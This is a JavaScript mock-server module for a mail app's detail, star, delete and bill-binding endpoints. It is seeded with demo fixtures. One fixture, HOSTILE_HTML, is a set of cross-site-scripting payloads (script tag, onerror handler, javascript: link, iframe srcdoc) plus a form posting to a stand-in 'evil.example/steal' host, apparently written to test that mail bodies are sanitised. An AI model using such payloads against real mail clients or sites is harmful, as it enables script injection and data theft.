// @ts-check
// The stand-in's endpoints of one mail, over the rows of `MailData`: the detail with its body
// and attachments (kept in the file store, so the app downloads them), the star, the delete and
// the bound bills. Three inbox mails of the demo address are the detail's fixtures: one with
// hostile HTML, one with two attachments named alike, one with an empty body.
import { randomBytes } from 'node:crypto';
import { failure, success } from './http-util.mjs';

/** @typedef {import('./platform.mjs').Route} Route */
/** @typedef {import('./platform.mjs').Session} Session */
/** @typedef {import('./platform.mjs').Ctx} Ctx */
/** @typedef {Record<string, unknown>} Mail */

export const HOSTILE_HTML = [
  '<p id="hostile">Invoice attached.</p>',
  "<script>window.__mailPwned = 'script'; try { top.__mailPwned = 'script'; localStorage.setItem('mailPwned', '1'); } catch (e) {}</script>",
  '<img src="x" onerror="try { top.__mailPwned = \'onerror\' } catch (e) {}">',
  '<a id="js-link" href="javascript:top.__mailPwned=\'link\'">Open</a>',
  '<iframe srcdoc="&lt;script&gt;top.__mailPwned=\'frame\'&lt;/script&gt;"></iframe>',
  '<form action="https://evil.example/steal"><input name="q"></form>',
].join('');

const DEMO = 'ming.wang@demo.velmar.test';

/**
 * Gives the demo address's inbox mails 1 to 3 the detail fixtures; the lists keep their rows.
 * @param {Mail[]} mails
 */
export function withDetailFixtures(mails) {
  const inbox = mails.filter((m) => m.collectName === DEMO && m.box === 'RECEIVE' && !m.isDelete);
  const [, twins, hostile, empty] = inbox;
  if (twins) {
    twins.attachments = [
      { id: `${twins.id}-1`, name: 'offer.pdf', size: 48213 },
      { id: `${twins.id}-2`, name: 'offer.pdf', size: 51002 },
    ];
    twins.containAttach = true;
  }
  if (hostile) hostile.content = HOSTILE_HTML;
  if (empty) {
    empty.content = '';
    empty.attachments = [];
    empty.containAttach = false;
  }
  return mails;
}

/** @param {string} name */
const typeOf = (name) =>
  name.toLowerCase().endsWith('.pdf')
    ? 'application/pdf'
    : name.toLowerCase().endsWith('.txt')
      ? 'text/plain'
      : 'application/octet-stream';

/**
 * The attachments as the detail sends them, each file put in the file store under a storage
 * path of its own the first time it is asked for (and again after the store forgot it).
 * @param {Mail} mail
 * @param {import('./platform.mjs').Platform} p
 */
export function attachsOf(mail, p) {
  const list = /** @type {{id: string, name: string, size: number, path?: string}[]} */ (
    mail.attachments ?? []
  );
  return list.map((a) => {
    if (!a.path || !p.fileStore.byPath(a.path)) {
      const id = randomBytes(12).toString('hex');
      a.path = `upload/${id}/${a.name}`;
      const data = Buffer.from(`%PDF-1.4\n% ${a.name} of mail ${mail.id} (${a.id})\n`);
      p.fileStore.store({
        id,
        fileName: a.name,
        filePath: a.path,
        size: data.length,
        contentType: typeOf(a.name),
        businessType: '51',
        businessId: String(mail.id),
        data,
      });
    }
    return { id: a.id, fileName: a.name, filePath: a.path, fileSize: a.size };
  });
}

/**
 * The user's own mail of `id` in the account `address`, or a failure text.
 * @param {Ctx} ctx
 * @param {import('./platform.mjs').Platform} p
 * @param {string | undefined} address
 * @param {string | undefined} id
 * @returns {Mail | string}
 */
function ownMail(ctx, p, address, id) {
  const account = /** @type {Session} */ (ctx.session).account;
  const own = /** @type {unknown[]} */ (p.staffInfo(account, ctx).validEmails ?? []).map((e) =>
    String(e).toLowerCase(),
  );
  const asked = (address ?? '').trim().toLowerCase();
  if (!asked) return 'The mail address is required';
  if (!own.includes(asked)) return `Not a mail address of the signed-in user: ${asked.slice(0, 100)}`;
  const mail = p.mail.mails.find(
    (m) => String(m.id) === String(id ?? '').trim() && String(m.collectName).toLowerCase() === asked,
  );
  return mail ?? `No mail ${String(id ?? '').slice(0, 40)} in ${asked.slice(0, 100)}`;
}

/** @param {unknown} v */
const field = (v) => (v === undefined || v === null ? '' : String(v));

/** @type {Record<string, Route>} */
export const mailDetailRoutes = {
  '/box/getOne': {
    methods: ['GET'],
    session: true,
    handle: (ctx, p) => {
      const mail = ownMail(ctx, p, ctx.args.collectionName, ctx.args.mailId);
      if (typeof mail === 'string') return failure(mail);
      // The service does not send the account: the app sets it on arrival.
      const { content, ...rest } = mail;
      delete rest.attachments;
      delete rest.collectName;
      return success({
        ...rest,
        receiveMail: mail.collectName,
        context: content ?? '',
        attachs: attachsOf(mail, p),
        newAttachs: [],
      });
    },
  },
  '/box/prefer': {
    methods: ['POST'],
    session: true,
    handle: (ctx, p) => {
      const mail = ownMail(ctx, p, ctx.args.collectionName, ctx.args.mailId);
      if (typeof mail === 'string') return failure(mail);
      const flag = ctx.args.followMark;
      if (flag !== 'true' && flag !== 'false') return failure('followMark must be true or false');
      mail.followMark = flag === 'true';
      return success(null);
    },
  },
  // A mail is first removed (it moves to the removed mails); a removed mail is deleted for good.
  '/box/delete': {
    methods: ['POST'],
    session: true,
    handle: (ctx, p) => {
      const ids = field(ctx.args.mailIds)
        .split(',')
        .map((s) => s.trim())
        .filter(Boolean);
      if (!ids.length) return failure('mailIds is required');
      const found = ids.map((id) => ownMail(ctx, p, ctx.args.collectionName, id));
      const problem = found.find((m) => typeof m === 'string');
      if (problem) return failure(/** @type {string} */ (problem));
      for (const mail of /** @type {Mail[]} */ (found)) {
        if (mail.isDelete) p.mail.mails = p.mail.mails.filter((m) => m !== mail);
        else mail.isDelete = true;
      }
      return success(null);
    },
  },
  '/box/bindBill': {
    methods: ['POST'],
    session: true,
    handle: (ctx, p) => {
      const body = /** @type {Record<string, unknown>} */ (ctx.body ?? {});
      const mail = ownMail(ctx, p, field(body.mailAddress), field(body.mailId));
      if (typeof mail === 'string') return failure(mail);
      const type = Number(body.billType);
      if (!Number.isInteger(type) || type <= 0) return failure('billType must be a bill type number');
      if (!field(body.billId)) return failure('billId is required');
      const bills = /** @type {Record<string, unknown>} */ (mail.bills ?? {});
      bills[type] = {
        billId: body.billId,
        billNo: field(body.billNo),
        billTitle: field(body.billTitle),
        billType: type,
      };
      mail.bills = bills;
      return success(null);
    },
  },
  '/box/unbindBill': {
    methods: ['POST'],
    session: true,
    handle: (ctx, p) => {
      const body = /** @type {Record<string, unknown>} */ (ctx.body ?? {});
      const mail = ownMail(ctx, p, field(body.mailAddress), field(body.mailId));
      if (typeof mail === 'string') return failure(mail);
      const bills = /** @type {Record<string, unknown>} */ (mail.bills ?? {});
      const type = field(body.billType);
      if (!Object.hasOwn(bills, type)) return failure(`No bill of type ${type.slice(0, 10)} is bound`);
      delete bills[type];
      return success(null);
    },
  },
};
